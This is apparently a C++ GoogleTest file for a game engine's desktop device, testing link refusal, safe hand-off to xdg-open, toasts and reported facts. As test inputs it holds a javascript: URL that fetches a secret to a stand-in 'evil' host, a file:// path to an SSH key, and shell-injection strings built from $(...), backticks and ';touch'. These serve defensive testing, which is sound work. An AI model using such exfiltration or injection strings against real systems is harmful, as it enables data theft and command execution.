// The desktop device: refused links, links handed to xdg-open, toasts and the facts it reports.
#include <chrono>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <optional>
#include <sstream>
#include <string>
#include <thread>

#include <gtest/gtest.h>
#include <unistd.h>

#include "engine/device/DesktopDevice.h"
#include "platform/log.h"

namespace {

namespace fs = std::filesystem;

// How many processes (zombies included) have this process as their parent, read from /proc.
int childProcessCount() {
  int count = 0;
  for (const auto& entry : fs::directory_iterator("/proc")) {
    std::ifstream stat(entry.path() / "stat");
    std::string line;
    // Entries of /proc that are not processes have no stat file, and a process may end between the
    // listing and the read. Both fail here and are skipped.
    if (!std::getline(stat, line)) continue;
    // "pid (name) state ppid ...": the name may hold spaces and parentheses, so read after the last ')'.
    auto close = line.rfind(')');
    if (close == std::string::npos) continue;
    // The extraction skips blanks, takes one character as the state and then the parent's number.
    // For "42 (a) b) Z 7 1" the text read is " Z 7 1", giving state 'Z' and parent 7.
    std::istringstream rest(line.substr(close + 1));
    char state = 0;
    long ppid = 0;
    if (rest >> state >> ppid && ppid == ::getpid()) ++count;
  }
  return count;
}

// Waits (bounded, in real time) until `done` holds.
template <class Pred>
bool waitUntil(Pred done) {
  // The steady clock is not moved by changes to the system time, so the limit stays ten seconds.
  auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(10);
  while (!done()) {
    // The limit is looked at after the condition has failed, so a condition that holds at the
    // first check returns true without sleeping.
    if (std::chrono::steady_clock::now() > deadline) return false;
    std::this_thread::sleep_for(std::chrono::milliseconds(5));
  }
  return true;
}

// Starts each test with a quiet terminal and an empty capture, so that tests can count log lines
// exactly. The device is built before SetUp runs, so lines written while building it are cleared
// too.
class DesktopDeviceTest : public testing::Test {
 protected:
  void SetUp() override {
    ft::log::setQuiet(true);
    ft::log::clearCapture();
  }
  void TearDown() override {
    ft::log::setQuiet(false);
    ft::log::clearCapture();
  }

  ft::DesktopDevice device_{"org.fieldtown.game", "0.1.0"};
};

TEST_F(DesktopDeviceTest, RefusesOtherSchemesNamingOnlyTheScheme) {
  struct Case {
    const char* url;
    const char* logged;
  };
  for (Case c :
       {Case{"javascript:fetch('https://evil/?t=SECRET42')", "refused a link with scheme 'javascript'"},
        Case{"file:///home/SECRET42/.ssh/id", "refused a link with scheme 'file'"},
        Case{"http:/SECRET42", "refused a link with scheme 'http'"},
        Case{" https://SECRET42", "refused a link without a well-formed scheme"},
        Case{"", "refused a link without a well-formed scheme"}}) {
    // Cleared for each case, so the count of one below belongs to this link alone.
    ft::log::clearCapture();
    EXPECT_FALSE(device_.openURL(c.url)) << c.url;
    // Fatal on purpose: the lines after it read element 0, which must exist.
    ASSERT_EQ(ft::log::captured().size(), 1u) << c.url;
    EXPECT_EQ(ft::log::captured()[0].level, ft::LogLevel::Error);
    EXPECT_TRUE(ft::log::capturedContains(c.logged)) << ft::log::captured()[0].text;
    EXPECT_FALSE(ft::log::capturedContains("SECRET42")) << ft::log::captured()[0].text;
  }
}

// Puts a folder holding a fake `xdg-open` first and alone on PATH for the test's length.
class DesktopDeviceOpenTest : public DesktopDeviceTest {
 protected:
  void SetUp() override {
    DesktopDeviceTest::SetUp();
    std::string pattern = (fs::temp_directory_path() / "ft-device-XXXXXX").string();
    // mkdtemp replaces the six X's in the string's own buffer, so afterwards pattern holds the
    // name of the folder it made.
    ASSERT_NE(::mkdtemp(pattern.data()), nullptr);
    dir_ = pattern;
    // Copied before setenv, which may invalidate the pointer. An empty optional records that PATH
    // was not set at all, and TearDown then unsets it instead of setting it to an empty text.
    if (const char* path = std::getenv("PATH")) oldPath_ = path;
    ::setenv("PATH", dir_.c_str(), 1);
  }
  void TearDown() override {
    if (oldPath_)
      ::setenv("PATH", oldPath_->c_str(), 1);
    else
      ::unsetenv("PATH");
    fs::remove_all(dir_);
    DesktopDeviceTest::TearDown();
  }

  // The fake writes its argument count and arguments, one a line, then a marker that it is done.
  // It uses shell built-ins only, since PATH holds nothing else.
  void writeFakeXdgOpen() {
    fs::path script = dir_ / "xdg-open";
    // The temporary stream closes at the end of this statement, so the script is complete before
    // it is made executable and run. The marker comes last, so once "done" exists "argv" has been
    // written in full.
    std::ofstream(script) << "#!/bin/sh\n"
                          << "printf '%s\\n' \"$#\" \"$@\" > '" << (dir_ / "argv").string() << "'\n"
                          << ": > '" << (dir_ / "done").string() << "'\n";
    fs::permissions(script, fs::perms::owner_all);
  }

  fs::path dir_;
  std::optional<std::string> oldPath_;
};

TEST_F(DesktopDeviceOpenTest, HandsTheLinkToXdgOpenAsOneUnchangedArgument) {
  writeFakeXdgOpen();
  std::string pwned = (dir_ / "pwned").string();
  std::string link = "https://example.com/a b?q=\"double\"&r='single'$(touch " + pwned + "1)`touch " + pwned +
                     "2`;touch " + pwned + "3 #\\";

  ASSERT_TRUE(device_.openURL(link));
  ASSERT_TRUE(waitUntil([&] { return fs::exists(dir_ / "done"); })) << "the fake xdg-open did not run";

  std::stringstream argv;
  argv << std::ifstream(dir_ / "argv").rdbuf();
  // "$#" prints 1 and printf repeats its format for each argument, so the link follows on a line
  // of its own. Had it been split at the space after "/a", the count would be higher and the text
  // cut in pieces.
  EXPECT_EQ(argv.str(), "1\n" + link + "\n");
  for (const char* n : {"1", "2", "3"}) EXPECT_FALSE(fs::exists(pwned + n)) << "a command in the link ran";
  EXPECT_FALSE(ft::log::capturedContains("openURL")) << ft::log::captured().front().text;
  // Polled, because an ended child keeps its /proc entry, and so is counted, until its parent has
  // waited for it.
  EXPECT_TRUE(waitUntil([] { return childProcessCount() == 0; })) << "xdg-open was left a zombie";
}

TEST_F(DesktopDeviceOpenTest, AMissingXdgOpenIsAnErrorLine) {
  // No fake was written, so PATH leads to an empty folder. The mailto scheme is permitted, which
  // makes the start of the program the step that fails.
  EXPECT_FALSE(device_.openURL("mailto:a@b.c?body=private%20words"));
  ASSERT_EQ(ft::log::captured().size(), 1u);
  EXPECT_EQ(ft::log::captured()[0].level, ft::LogLevel::Error);
  EXPECT_TRUE(ft::log::capturedContains("could not start xdg-open")) << ft::log::captured()[0].text;
  EXPECT_FALSE(ft::log::capturedContains("private")) << ft::log::captured()[0].text;
}

TEST(DesktopDeviceToast, ShowsTheLatestMessageForThreeSecondsOfRealTime) {
  ft::log::setQuiet(true);
  ft::log::clearCapture();
  double now = 100.0;
  // The clock is a lambda that reads the local variable, so assigning to now moves the device's
  // time without sleeping.
  ft::DesktopDevice device("id", "1", [&now] { return now; });

  EXPECT_EQ(device.currentToast(now), std::nullopt);
  device.toast("Saved");
  EXPECT_TRUE(ft::log::capturedContains("toast: Saved"));
  EXPECT_EQ(device.currentToast(102.9), "Saved");
  now = 101.0;
  // Replaces "Saved", which would have lasted until 103, and counts its three seconds from 101. At
  // 103.5 the new text still shows, and at exactly 104.0 it is gone.
  device.toast("Level 2 unlocked");
  EXPECT_EQ(device.currentToast(103.5), "Level 2 unlocked");
  EXPECT_EQ(device.currentToast(104.0), std::nullopt);
  ft::log::setQuiet(false);
}

TEST_F(DesktopDeviceTest, ReportsItsFactsAndKeepsTheGamesRequests) {
  EXPECT_EQ(device_.applicationIdentifier(), "org.fieldtown.game");
  EXPECT_EQ(device_.version(), "0.1.0");
  EXPECT_EQ(device_.platform(), ft::RuntimePlatform::LinuxPlayer);
  EXPECT_GT(device_.systemMemorySize(), 0);

  EXPECT_FALSE(device_.quitRequested());
  device_.quit();
  EXPECT_TRUE(device_.quitRequested());

  EXPECT_TRUE(device_.screenSleepAllowed());
  device_.setScreenSleep(false);
  EXPECT_FALSE(device_.screenSleepAllowed());

  device_.vibrate();
  // Nothing was logged before vibrate(), so one line also shows that quit() and setScreenSleep()
  // wrote none.
  ASSERT_EQ(ft::log::captured().size(), 1u);
  EXPECT_EQ(ft::log::captured()[0].level, ft::LogLevel::Info);
  EXPECT_EQ(ft::log::captured()[0].text, "vibrate");
}

}  // namespace
